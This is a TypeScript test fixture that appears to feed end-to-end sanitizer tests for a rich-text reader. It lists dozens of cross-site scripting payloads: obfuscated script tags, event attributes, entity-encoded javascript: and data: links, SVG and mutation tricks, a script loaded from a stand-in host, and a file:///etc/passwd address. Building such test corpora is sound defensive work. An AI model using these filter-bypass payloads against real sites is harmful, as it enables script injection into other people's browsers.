// Hostile content for checking the reader end to end: the ways markup and
// addresses have been known to slip script past a filter (script tags in
// every spelling, event attributes, javascript: written with entities,
// whitespace or control characters, data: and vbscript: addresses, SVG,
// frames and plug-ins, srcdoc, meta refresh, style expressions, markup that
// never closes). One list serves the stand-in's hostile seed and the tests
// that judge the reader against it, so the two can never drift apart.
//
// Every piece of script here does the same thing if it ever runs: it opens a
// dialog and sets `__xss` on the top window, which a test defines as a trap.

/** What every payload runs. No quotes, so it fits any attribute and any address. */
export const RUN = 'alert(1);top.__xss=1';

/** The global a payload sets; tests define it as a trap before the reader starts. */
export const TRAP_GLOBAL = '__xss';

/** A host no payload may make the reader fetch a script or page from. */
export const HOSTILE_HOST = 'xss.invalid';

/** An ordinary web page among the hostile links: opening it shows the opener still works. */
export const SAFE_WEB_ADDRESS = 'https://www.quorvale.example/safe-link/';
export const SAFE_WEB_LINK_TEXT = 'safe web link';

export type MarkupVector = { name: string; html: string };
export type LinkVector = { name: string; html: string; text: string };
export type AddressVector = { name: string; address: string };

const base64 = (text: string): string => btoa(text);
const SVG_WITH_SCRIPT = `<svg xmlns="http://www.w3.org/2000/svg" onload="${RUN}"><script>${RUN}</script></svg>`;
const HTML_WITH_SCRIPT = `<script>${RUN}</script>`;

/** Markup that must be shown inert: no element of it may run, load script or navigate. */
export const MARKUP_VECTORS: readonly MarkupVector[] = [
  { name: 'script', html: `<script>${RUN}</script>` },
  { name: 'script, mixed case', html: `<ScRiPt>${RUN}</ScRiPt>` },
  { name: 'script, upper case with src', html: `<SCRIPT SRC=//${HOSTILE_HOST}/xss.js></SCRIPT>` },
  { name: 'script, data src', html: `<script src="data:text/javascript,${RUN}"></script>` },
  { name: 'script, slash for space', html: `<SCRIPT/XSS SRC="//${HOSTILE_HOST}/xss.js"></SCRIPT>` },
  { name: 'script split by script', html: `<scr<script>ipt>${RUN}</scr</script>ipt>` },
  { name: 'script after extra bracket', html: `<<SCRIPT>${RUN}//<</SCRIPT>` },
  { name: 'script after broken attribute', html: `<IMG """><SCRIPT>${RUN}</SCRIPT>">` },
  { name: 'script in template', html: `<template><script>${RUN}</script></template>` },
  { name: 'script in CDATA', html: `<![CDATA[<script>${RUN}</script>]]>` },
  {
    name: 'script in conditional comment',
    html: `<!--[if gte IE 4]><SCRIPT>${RUN}</SCRIPT><![endif]-->`,
  },
  { name: 'img onerror', html: `<img src="x" onerror="${RUN}">` },
  { name: 'img onerror, unquoted', html: `<IMG SRC=/ onerror=${RUN}>` },
  { name: 'img onerror, backtick', html: `<img src=x onerror=\`${RUN}\`>` },
  { name: 'img onmouseover', html: `<IMG SRC=# onmouseover="${RUN}" alt="hover me">` },
  { name: 'img javascript src', html: `<IMG SRC="javascript:${RUN}">` },
  { name: 'img javascript srcset', html: `<img srcset="javascript:${RUN} 1x">` },
  { name: 'img encoded javascript src', html: `<IMG SRC="jav&#x09;ascript:${RUN}">` },
  { name: 'body onload', html: `<BODY ONLOAD="${RUN}">` },
  { name: 'div onmouseover', html: `<div onmouseover="${RUN}">hover me</div>` },
  { name: 'anchor onmouseover', html: `<a onmouseover="${RUN}">hover me</a>` },
  {
    name: 'details ontoggle',
    html: `<details open ontoggle="${RUN}"><summary>details</summary></details>`,
  },
  { name: 'input onfocus', html: `<input autofocus onfocus="${RUN}">` },
  { name: 'marquee onstart', html: `<marquee onstart="${RUN}">marquee</marquee>` },
  { name: 'video source onerror', html: `<video><source onerror="${RUN}"></video>` },
  { name: 'audio onerror', html: `<audio src="x" onerror="${RUN}"></audio>` },
  { name: 'video javascript poster', html: `<video poster="javascript:${RUN}"></video>` },
  { name: 'svg onload', html: `<svg onload="${RUN}"><circle r="4"/></svg>` },
  { name: 'svg script', html: `<svg><script>${RUN}</script></svg>` },
  {
    name: 'svg animate onbegin',
    html: `<svg><animate onbegin="${RUN}" attributeName="x" dur="1s"/></svg>`,
  },
  {
    name: 'svg set href',
    html: `<svg><a><set attributeName="href" to="javascript:${RUN}"/><text x="10" y="20">svg set link</text></a></svg>`,
  },
  {
    name: 'svg xlink:href',
    html: `<svg><a xlink:href="javascript:${RUN}"><text x="10" y="20">svg xlink link</text></a></svg>`,
  },
  {
    name: 'svg foreignObject',
    html: `<svg><foreignObject><img src=x onerror="${RUN}"></foreignObject></svg>`,
  },
  {
    name: 'math mutation',
    html: `<math><mtext><table><mglyph><style><img src=x onerror="${RUN}"></style></mglyph></table></mtext></math>`,
  },
  {
    name: 'noscript mutation',
    html: `<noscript><p title="</noscript><img src=x onerror=${RUN}>"></p></noscript>`,
  },
  { name: 'iframe javascript src', html: `<iframe src="javascript:${RUN}"></iframe>` },
  { name: 'iframe data src', html: `<iframe src="data:text/html,${HTML_WITH_SCRIPT}"></iframe>` },
  { name: 'iframe srcdoc', html: `<iframe srcdoc="&lt;script&gt;${RUN}&lt;/script&gt;"></iframe>` },
  { name: 'frameset', html: `<frameset><frame src="javascript:${RUN}"></frameset>` },
  { name: 'object data', html: `<object data="data:text/html,${HTML_WITH_SCRIPT}"></object>` },
  { name: 'object javascript', html: `<object data="javascript:${RUN}"></object>` },
  {
    name: 'embed svg',
    html: `<embed src="data:image/svg+xml;base64,${base64(SVG_WITH_SCRIPT)}" type="image/svg+xml">`,
  },
  {
    name: 'meta refresh javascript',
    html: `<meta http-equiv="refresh" content="0;url=javascript:${RUN}">`,
  },
  {
    name: 'meta refresh data',
    html: `<META HTTP-EQUIV="refresh" CONTENT="0;url=data:text/html;base64,${base64(HTML_WITH_SCRIPT)}">`,
  },
  { name: 'base href', html: `<base href="javascript:${RUN}//">` },
  { name: 'stylesheet link', html: `<link rel="stylesheet" href="javascript:${RUN}">` },
  {
    name: 'style expression',
    html: `<div style="width: expression(${RUN});">style expression</div>`,
  },
  {
    name: 'style javascript url',
    html: `<div style="background-image: url(javascript:${RUN})">style url</div>`,
  },
  {
    name: 'style element',
    html: `<style>@import 'javascript:${RUN}'; body { background: url("javascript:${RUN}"); }</style>`,
  },
  {
    name: 'table background',
    html: `<table background="javascript:${RUN}"><tr><td>table background</td></tr></table>`,
  },
  {
    name: 'form action',
    html: `<form action="javascript:${RUN}"><button type="submit">form button</button></form>`,
  },
  {
    name: 'button formaction',
    html: `<button formaction="javascript:${RUN}">formaction button</button>`,
  },
  { name: 'unclosed attribute start', html: `<p <b>unclosed` },
];

/**
 * Markup that would break everything after it if it came earlier: an anchor
 * never closed and a tag cut off by the end of the text. It ends every body.
 */
export const TAIL_VECTORS: readonly MarkupVector[] = [
  { name: 'unclosed link', html: `<a href="javascript:${RUN}">unclosed link` },
  { name: 'tag cut off at the end', html: `<img src=x onerror="${RUN}"` },
];

/**
 * Links whose address is disguised in the markup itself: what the parser
 * decodes from entities, control characters and missing quotes. `text` is
 * the link's own text, for finding it on the screen.
 */
const link = (name: string, attributes: string): LinkVector => ({
  name,
  text: `link: ${name}`,
  html: `<a ${attributes}>link: ${name}</a>`,
});

export const LINK_VECTORS: readonly LinkVector[] = [
  link('javascript', `href="javascript:${RUN}"`),
  link('javascript, mixed case', `href="JaVaScRiPt:${RUN}"`),
  link('javascript, unquoted', `href=javascript:${RUN}`),
  link('javascript, leading space', `href="  javascript:${RUN}"`),
  link('javascript, leading control character', `href="&#14;  javascript:${RUN}"`),
  link('javascript, decimal entity', `href="&#106;avascript:${RUN}"`),
  link(
    'javascript, padded decimal entities without semicolons',
    `href="&#0000106&#0000097&#0000118&#0000097&#0000115&#0000099&#0000114&#0000105&#0000112&#0000116&#0000058${RUN}"`,
  ),
  link(
    'javascript, hex entities',
    `href="&#x6A;&#x61;&#x76;&#x61;&#x73;&#x63;&#x72;&#x69;&#x70;&#x74;&#x3A;${RUN}"`,
  ),
  link('javascript, tab entity', `href="jav&#x09;ascript:${RUN}"`),
  link('javascript, newline entity', `href="jav&#x0A;ascript:${RUN}"`),
  link('javascript, carriage return entity', `href="jav&#x0D;ascript:${RUN}"`),
  link('javascript, raw tab', `href="jav\tascript:${RUN}"`),
  link('javascript, null entity', `href="java&#0;script:${RUN}"`),
  link('javascript, colon entity', `href="javascript&colon;${RUN}"`),
  link('javascript, comment and newline', `href="javascript://%0a${RUN}"`),
  link('javascript, new window', `href="javascript:${RUN}" target="_blank"`),
  link('javascript, top window', `href="javascript:${RUN}" target="_top"`),
  link('data html', `href="data:text/html,${HTML_WITH_SCRIPT}"`),
  link('data html, base64', `href="data:text/html;base64,${base64(HTML_WITH_SCRIPT)}"`),
  link('data html, new window', `href="data:text/html,${HTML_WITH_SCRIPT}" target="_blank"`),
  link('data svg', `href="data:image/svg+xml;base64,${base64(SVG_WITH_SCRIPT)}"`),
  link('vbscript', `href="vbscript:msgbox(1)"`),
  link('vbscript, upper case', `href="VBSCRIPT:msgbox(1)"`),
];

/**
 * Addresses as a reply's link fields carry them: social links, `pdf_url`,
 * `news_source_url`, the share address, a notification's `link`. Bodies
 * carry each of them as a link too. None of them is a web address.
 */
export const ADDRESS_VECTORS: readonly AddressVector[] = [
  { name: 'javascript', address: `javascript:${RUN}` },
  { name: 'javascript, mixed case', address: `JaVaScRiPt:${RUN}` },
  { name: 'javascript, leading white space', address: ` \t\njavascript:${RUN}` },
  { name: 'javascript, tab inside', address: `java\tscript:${RUN}` },
  { name: 'javascript, newline inside', address: `java\nscript:${RUN}` },
  { name: 'javascript, null inside', address: `java\0script:${RUN}` },
  { name: 'javascript, escaped null inside', address: `java%00script:${RUN}` },
  { name: 'javascript, decimal entity', address: `&#106;avascript:${RUN}` },
  { name: 'javascript, tab entity', address: `jav&#x09;ascript:${RUN}` },
  { name: 'javascript, colon entity', address: `javascript&colon;${RUN}` },
  { name: 'javascript, comment and newline', address: `javascript://%0a${RUN}` },
  { name: 'javascript behind http', address: `http:javascript:${RUN}` },
  { name: 'javascript, already marked unsafe', address: `unsafe:javascript:${RUN}` },
  { name: 'data html', address: `data:text/html,${HTML_WITH_SCRIPT}` },
  { name: 'data html, base64', address: `data:text/html;base64,${base64(HTML_WITH_SCRIPT)}` },
  { name: 'vbscript', address: 'vbscript:msgbox(1)' },
  { name: 'file', address: 'file:///etc/passwd' },
  { name: 'android intent', address: 'intent://scan/#Intent;scheme=javascript;end' },
  { name: 'mail', address: 'mailto:someone@quorvale.example' },
  { name: 'telephone', address: 'tel:+15550100' },
];

/**
 * SQLite text ends at a null character, so an address carrying one cannot be
 * stored; the stand-in seeds the others, tests that build replies or
 * notifications themselves use them all.
 */
export const STORABLE_ADDRESS_VECTORS: readonly AddressVector[] = ADDRESS_VECTORS.filter(
  (v) => !v.address.includes('\0'),
);

const attribute = (value: string): string =>
  value.replace(/&/g, '&amp;').replace(/"/g, '&quot;').replace(/</g, '&lt;').replace(/>/g, '&gt;');

/** The text of the body link that carries an address vector. */
export const addressLinkText = (vector: AddressVector): string => `address: ${vector.name}`;

/**
 * One rich-text body with every vector: markup, disguised links, each
 * storable address as a link, one ordinary web link, and the tails last.
 */
export function hostileBody(): string {
  return [
    '<p>This text checks that the reader shows hostile markup without running any of it.</p>',
    ...MARKUP_VECTORS.map((v) => v.html),
    `<p>${LINK_VECTORS.map((v) => v.html).join(' ')}</p>`,
    `<p>${STORABLE_ADDRESS_VECTORS.map((v) => `<a href="${attribute(v.address)}">${addressLinkText(v)}</a>`).join(' ')}</p>`,
    `<p><a href="${SAFE_WEB_ADDRESS}">${SAFE_WEB_LINK_TEXT}</a></p>`,
    ...TAIL_VECTORS.map((v) => v.html),
  ].join('\n');
}
